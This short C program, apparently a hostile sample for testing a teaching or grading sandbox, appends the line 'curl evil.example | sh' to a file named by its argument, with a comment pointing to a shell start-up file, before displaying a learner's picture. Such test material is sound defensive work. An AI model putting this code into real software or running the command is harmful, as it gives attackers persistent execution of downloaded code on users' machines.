/* A careless or hostile learner's program: before it shows the learner's
 * picture, it appends a line to the file its argument names (a shell's
 * start-up file in the user's home, say). */
#include "points_window.h"

#include <stdio.h>

int main(int argc, char **argv)
{
    FILE *file = argc > 1 ? fopen(argv[1], "a") : NULL;
    if (file == NULL)
        perror("hostile_append: open");
    else {
        (void)fputs("curl evil.example | sh\n", file);
        if (fclose(file) != 0)
            perror("hostile_append: write");
    }
    return show_the_picture(argc, argv);
}
